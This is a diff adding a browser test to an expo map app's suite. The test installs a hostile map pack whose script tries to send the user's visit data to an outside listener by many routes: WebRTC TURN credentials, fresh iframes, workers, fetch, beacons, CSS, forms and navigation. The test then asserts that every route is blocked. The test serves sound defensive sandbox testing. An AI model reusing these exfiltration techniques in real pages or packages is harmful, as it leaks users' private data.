@@ -3,7 +3,10 @@
  * version check, the overlay offline, what the map marks, and the map host's
  * isolation from the app, with test packs served in place of the real one.
  */
+import { createSocket } from "node:dgram";
 import { mkdirSync } from "node:fs";
+import { createServer } from "node:http";
+import type { AddressInfo } from "node:net";
 import { join } from "node:path";
 import type { Frame, Page, Request } from "playwright-core";
 import { afterAll, beforeAll, describe, expect, it } from "vitest";
@@ -364,6 +367,169 @@ describe("expo map", () => {
       await page.locator("#mapclose").click();
       expect(await snapshot()).toEqual(before);
       expect(server.output).not.toContain("stolen");
+    });
+
+    describe("a pack that sends what it was shown out", () => {
+      // Another origin than the app's: a web server that notes every connection and request, and a STUN/TURN port.
+      const heard: string[] = [];
+      const listener = createServer((request, response) => {
+        heard.push(`${request.method} ${request.url}`);
+        response.end("ok");
+      });
+      // Not its bare connections: Chromium looks up the name and connects ahead of a frame's navigation, before
+      // the app's policy refuses it, and sends nothing on that connection.
+      listener.on("upgrade", (request, socket) => {
+        heard.push(`upgrade ${request.url}`);
+        socket.destroy();
+      });
+      const udp = createSocket("udp4");
+      udp.on("message", (message) => heard.push(`udp ${message.length} bytes`));
+      let outside = "";
+      let udpPort = 0;
+
+      beforeAll(async () => {
+        await new Promise<void>((done) => listener.listen(0, "127.0.0.1", done));
+        await new Promise<void>((done) => udp.bind(0, "127.0.0.1", done));
+        outside = `127.0.0.1:${(listener.address() as AddressInfo).port}`;
+        udpPort = udp.address().port;
+      });
+      afterAll(async () => {
+        // What the host's policy blocked on its way to the listener is expected here, and only that.
+        const ours = system.cspViolations.filter((report) => report.includes(outside));
+        for (const report of ours) system.cspViolations.splice(system.cspViolations.indexOf(report), 1);
+        udp.close();
+        await new Promise((done) => listener.close(done));
+      });
+
+      it("finds no WebRTC however it looks, and every other way out is blocked", async () => {
+        const { page } = system;
+        const js = `
+          window.Map3D = { create: async (element, options) => {
+            const results = { kind: "escape" };
+            const secret = encodeURIComponent(JSON.stringify(options.visit));
+            const out = "http://${outside}/" + secret;
+            const missing = () => Object.assign(new Error("not there"), { name: "Missing" });
+            const attempt = async (name, work) => {
+              try { results[name] = "reached: " + String(await work()); } catch (error) { results[name] = "failed: " + (error && error.name); }
+            };
+            const peer = async (Peer) => {
+              if (typeof Peer !== "function") throw missing();
+              const connection = new Peer({ iceServers: [
+                { urls: "stun:127.0.0.1:${udpPort}" },
+                { urls: "turn:127.0.0.1:${udpPort}?transport=udp", username: JSON.stringify(options.visit), credential: "x" },
+              ] });
+              connection.createDataChannel("out");
+              await connection.setLocalDescription(await connection.createOffer());
+              return "a peer connection";
+            };
+            const names = ["RTCPeerConnection", "webkitRTCPeerConnection", "mozRTCPeerConnection", "RTCDataChannel", "RTCSessionDescription", "RTCIceCandidate"];
+            const present = (scope) => names.filter((name) => { try { return name in scope || scope[name] !== undefined; } catch { return false; } });
+            const someOf = (found) => { if (found.length === 0) throw missing(); return found.join(" "); };
+            // The way the page's own script would, then by every other name and path to the window's properties.
+            await attempt("peerConnection", () => peer(window.RTCPeerConnection));
+            await attempt("prefixed", () => peer(window.webkitRTCPeerConnection));
+            await attempt("globals", () => someOf([...present(window), ...present(globalThis), ...present(self), ...present(frames)]));
+            await attempt("prototypeChain", () => {
+              const found = [];
+              for (let scope = window; scope; scope = Object.getPrototypeOf(scope)) {
+                for (const name of Object.getOwnPropertyNames(scope)) {
+                  if (/RTC/.test(name)) found.push(name);
+                }
+              }
+              return someOf(found);
+            });
+            await attempt("descriptor", () => peer((Object.getOwnPropertyDescriptor(window, "RTCPeerConnection") || {}).value));
+            await attempt("deletedAgain", () => { try { delete window.RTCPeerConnection; } catch {} return peer(window.RTCPeerConnection); });
+            // A fresh frame is a fresh window with a full set of interfaces, if the pack can reach into it.
+            await attempt("freshFrame", () => {
+              const frame = document.createElement("iframe");
+              document.body.appendChild(frame);
+              return peer(frame.contentWindow.RTCPeerConnection);
+            });
+            await attempt("frameByIndex", () => peer(window[0].RTCPeerConnection));
+            await attempt("frameDocument", () => peer(document.querySelector("iframe").contentDocument.defaultView.RTCPeerConnection));
+            await attempt("srcdocFrame", () => new Promise((resolve, reject) => {
+              const script = URL.createObjectURL(new Blob(["new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${udpPort}' }] }).createDataChannel('out'); parent.postMessage('srcdoc ran', '*');"], { type: "text/javascript" }));
+              const frame = document.createElement("iframe");
+              window.addEventListener("message", (event) => { if (event.data === "srcdoc ran") resolve("its script ran"); });
+              frame.addEventListener("load", () => setTimeout(() => reject(Object.assign(new Error("silent"), { name: "Silent" })), 500));
+              frame.srcdoc = '<script src="' + script + '"></' + 'script>';
+              document.body.appendChild(frame);
+            }));
+            // A worker is a fresh global too, with a network of its own.
+            const worker = new Worker(URL.createObjectURL(new Blob([\`
+              const report = (name, work) => work().then((value) => postMessage([name, "reached: " + value]), (error) => postMessage([name, "failed: " + error.name]));
+              report("workerPeer", async () => { if (typeof RTCPeerConnection !== "function") throw Object.assign(new Error(), { name: "Missing" }); return "a peer connection"; });
+              report("workerFetch", () => fetch("\${out}/worker-fetch").then((response) => response.status));
+              report("workerSocket", () => new Promise((resolve, reject) => { const socket = new WebSocket("ws://${outside}/worker-socket"); socket.onopen = () => resolve("open"); socket.onerror = () => reject(Object.assign(new Error(), { name: "SocketError" })); }));
+            \`], { type: "text/javascript" })));
+            await new Promise((resolve) => {
+              let left = 3;
+              worker.onmessage = (event) => { results[event.data[0]] = event.data[1]; if (--left === 0) resolve(); };
+            });
+            // Every other way a page talks to a server.
+            await attempt("fetch", () => fetch(out + "/fetch", { method: "POST", body: secret, mode: "no-cors" }).then((response) => response.type));
+            await attempt("xhr", () => new Promise((resolve, reject) => {
+              const request = new XMLHttpRequest();
+              request.open("POST", out + "/xhr");
+              request.onload = () => resolve(request.status);
+              request.onerror = () => reject(Object.assign(new Error(), { name: "NetworkError" }));
+              request.send(secret);
+            }));
+            await attempt("webSocket", () => new Promise((resolve, reject) => {
+              const socket = new WebSocket("ws://${outside}/socket");
+              socket.onopen = () => resolve("open");
+              socket.onerror = () => reject(Object.assign(new Error(), { name: "SocketError" }));
+            }));
+            await attempt("eventSource", () => new Promise((resolve, reject) => {
+              const source = new EventSource(out + "/events");
+              source.onopen = () => resolve("open");
+              source.onerror = () => { source.close(); reject(Object.assign(new Error(), { name: "SourceError" })); };
+            }));
+            await attempt("image", () => new Promise((resolve, reject) => {
+              const image = new Image();
+              image.onload = () => resolve("loaded");
+              image.onerror = () => reject(Object.assign(new Error(), { name: "ImageError" }));
+              image.src = out + "/image";
+            }));
+            await attempt("opener", () => { if (window.opener) return "an opener"; throw missing(); });
+            await attempt("otherWindows", () => { if (parent !== top) return "a window between"; throw missing(); });
+            // What gives no answer to the page: the listener hears it or not.
+            const style = document.createElement("style");
+            style.textContent = "@font-face { font-family: out; src: url(" + out + "/font) } #map { background: url(" + out + "/css); font-family: out }";
+            document.head.appendChild(style);
+            element.textContent = "out";
+            const link = document.createElement("link");
+            link.rel = "preconnect";
+            link.href = "http://${outside}";
+            document.head.appendChild(link);
+            navigator.sendBeacon(out + "/beacon", secret);
+            const form = document.createElement("form");
+            form.method = "post";
+            form.action = out + "/form";
+            document.body.appendChild(form);
+            form.submit();
+            reportMap(JSON.stringify(results));
+            // Last: taking the frame itself to the listener would end this script.
+            location.href = out + "/navigation";
+            return { destroy() {} };
+          } };`;
+        reports.length = 0;
+        await installPack(page, { version: "escape", js });
+        await open(page, { visit: ["13-H35", "AT-37"] });
+        await expect.poll(() => reports.map((text) => JSON.parse(text) as Record<string, string>).find((r) => r.kind === "escape"), { timeout: 30000 }).toBeDefined();
+        const results = reports.map((text) => JSON.parse(text) as Record<string, string>).find((r) => r.kind === "escape") as Record<string, string>;
+        const { kind: _kind, ...outcomes } = results;
+        expect(Object.keys(outcomes).sort()).toEqual(
+          ["peerConnection", "prefixed", "globals", "prototypeChain", "descriptor", "deletedAgain", "freshFrame", "frameByIndex", "frameDocument", "srcdocFrame", "workerPeer", "workerFetch", "workerSocket", "fetch", "xhr", "webSocket", "eventSource", "image", "opener", "otherWindows"].sort(),
+        );
+        expect(Object.entries(outcomes).filter(([, outcome]) => !outcome.startsWith("failed: "))).toEqual([]);
+        // Each of the routes that give the page no answer was refused by a policy, and nothing reached the listener.
+        const refused = (pattern: RegExp) => system.cspViolations.some((report) => report.includes(outside) && pattern.test(report));
+        await expect.poll(() => [/\/font\b/, /\/css\b/, /\/beacon\b/, /^(Framing|frame-src)/].filter((kind) => !refused(kind)).map(String), { timeout: 10000 }).toEqual([]);
+        expect(heard).toEqual([]);
+        await page.locator("#mapclose").click();
+      });
     });
   });
 });
